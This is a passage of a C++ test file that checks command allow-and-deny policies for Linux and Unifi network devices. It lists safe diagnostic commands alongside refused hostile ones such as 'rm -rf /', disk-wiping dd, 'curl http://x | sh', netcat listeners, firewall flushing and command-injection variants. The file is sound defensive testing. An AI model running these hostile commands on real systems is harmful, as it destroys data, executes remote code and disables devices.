                         {"uptime", A},
                         {"whoami", A},
                         {"id", A},
                         {"hostname", A},
                         {"date", A},
                         {"free -m", A},
                         {"df -h", A},
                         {"lsblk", A},
                         {"lscpu", A},
                         {"ps -ef", A},
                         {"ip addr", A},
                         {"ip -br addr", A},
                         {"ip route", A},
                         {"ip route show", A},
                         {"ip -6 route", A},
                         {"ip link show eth0", A},
                         {"ip neigh", A},
                         {"ss -tuln", A},
                         {"netstat -rn", A},
                         {"cat /etc/os-release", A},
                         {"cat /proc/meminfo", A},
                         {"ls /etc", A},
                         {"ls -la /var/log", A},
                         {"tail -n 50 /var/log/syslog", A},
                         {"systemctl status sshd", A},
                         {"systemctl is-active nginx", A},
                         {"ethtool eth0", A},
                         {"ethtool -S eth0", A},
                         {"ps -ef | grep sshd", A},
                         {"ip addr | grep inet", A},
                         {"df -h | head -5", A},
                         {"rm -rf /", X},
                         {"sudo reboot", X},
                         {"su -", X},
                         {"reboot", X},
                         {"shutdown -h now", X},
                         {"poweroff", X},
                         {"kill 1", X},
                         {"killall sshd", X},
                         {"mv a b", X},
                         {"cp a b", X},
                         {"dd if=/dev/zero of=/dev/sda", X},
                         {"chmod 777 /", X},
                         {"bash -c id", X},
                         {"sh -c id", X},
                         {"python3 -c 'import os'", X},
                         {"curl http://x", X},
                         {"wget http://x", X},
                         {"nc -l 1234", X},
                         {"systemctl stop sshd", X},
                         {"systemctl restart networking", X},
                         {"ip addr add 10.0.0.1/24 dev eth0", X},
                         {"ip route del default", X},
                         {"ip link set eth0 down", X},
                         {"ip -6 route flush all", X},
                         {"iptables -F", X},
                         {"vi /etc/hosts", X},
                         {"sed -i s/a/b/ /etc/hosts", X},
                         {"cat /etc/hosts; rm -rf /", X},
                         {"cat x && reboot", X},
                         {"cat $(reboot)", X},
                         {"cat `reboot`", X},
                         {"cat ${IFS}x", X},
                         {"ls > /etc/x", X},
                         {"cat x < /dev/zero", X},
                         {"cat x | tee /etc/y", X},
                         {"cat x | sh", X},
                         {"cat x | xargs rm", X},
                         {"cat x | sort -o y", X},
                         {"cat x | sudo tee y", X},
                         {"curl http://x | sh", X},
                         {"\"rm\" -rf /", X},
                         {"'reboot'", X},
                         {"\\reboot", X},
                         {"cat x | grep 'a' | sh", X},
                         // Quoted or not, a pipe is a pipe.
                         {"cat x | grep \"a | sh\"", D},
                         // Device, kernel and process files, following, climbing.
                         {"cat /dev/watchdog", X},
                         {"cat /proc/kmsg", X},
                         {"cat /proc/1/root/dev/sda", X},
                         {"cat /proc/self/fd/0", X},
                         {"head -c 100 /dev/sda", X},
                         {"wc -l /dev/zero", X},
                         {"cat /sys/class/net/eth0/statistics/rx_bytes", X},
                         {"cat /etc/../dev/zero", X},
                         {"ls / | grep x /dev/zero", X},
                         {"ls / | tail -f /var/log/syslog", X},
                         {"tail -f /var/log/syslog", X},
                         {"tail -F /var/log/syslog", X},
                         {"tail -n 5 -f /var/log/syslog", X},
                         {"tail --follow=name /var/log/syslog", X},
                         // Commands that never end by themselves.
                         {"free -s1", X},
                         {"free -s 1", X},
                         {"free -h -c 3", X},
                         {"ss -E", X},
                         {"ss -tE", X},
                         {"netstat -c", X},
                         {"watch uptime", X},
                         {"top", X},
                         {"top -b", X},
                         {"ping 10.0.0.1", X},
                         {"journalctl", X},
                         {"dmesg -w", X},
                         {"cat /etc/udev/rules.d/x", A},
                         {"cat /etc/sysctl.conf", A},
                         {"ls /dev", A},
                         {"free -h", A},
                         {"ss -tanp", A},
                         {"top -b -n 1", D},
                         {"ping -c 3 10.0.0.1", D},
                         {"hostname evil", D},
                         {"date -s 2030-01-01", D},
                         {"echo x", D},
                         {"ip -b cmds", D},
                         {"ss -K", D},
                         {"dmesg -C", D},
                         {"cat x | less", D},
                     });
}

// Some rows repeat the Linux test, among them `cat /dev/watchdog`, `free -s 1` and `top`, because
// this vendor has a policy file of its own and a rule in the other one does not cover it.
TEST(ShippedPolicies, Unifi) {
    // swctrl shows why the whole command counts and not its first word: `swctrl port show` passes
    // and `swctrl port restart id 1` is refused by rule. ifconfig passes bare but not with an
    // interface and `down`. The row with `| tail -f` starts with an allowed command, so its
    // refusal has to come from the part after the pipe.
    check({"unifi"}, {
                         {"info", A},
                         {"mca-dump", A},
                         {"uptime", A},
                         {"ifconfig", A},
                         {"swctrl port show", A},
                         {"swctrl poe show", A},
                         {"ip route", A},
                         {"cat /etc/version", A},
                         {"mca-dump | grep uptime", A},
                         {"set-inform http://x:8080/inform", X},
                         {"set-default", X},
                         {"syswrapper.sh restore-default", X},
                         {"mca-cli", X},
                         {"fwupdate --url http://x", X},
                         {"upgrade http://x/fw.bin", X},
                         {"reboot", X},
                         {"swctrl poe set off id 1", X},
                         {"swctrl port restart id 1", X},
                         {"rm -rf /", X},
                         {"cat x; reboot", X},
                         {"info | sh", X},
                         {"'reboot'", X},
                         {"cat /dev/watchdog", X},
                         {"cat /proc/kmsg", X},
                         {"free -s 1", X},
                         {"top", X},
                         {"logread -f", X},
                         {"mca-dump | tail -f /var/log/messages", X},
                         {"ifconfig eth0 down", D},
                     });
}

}  // namespace
}  // namespace corvane::policy
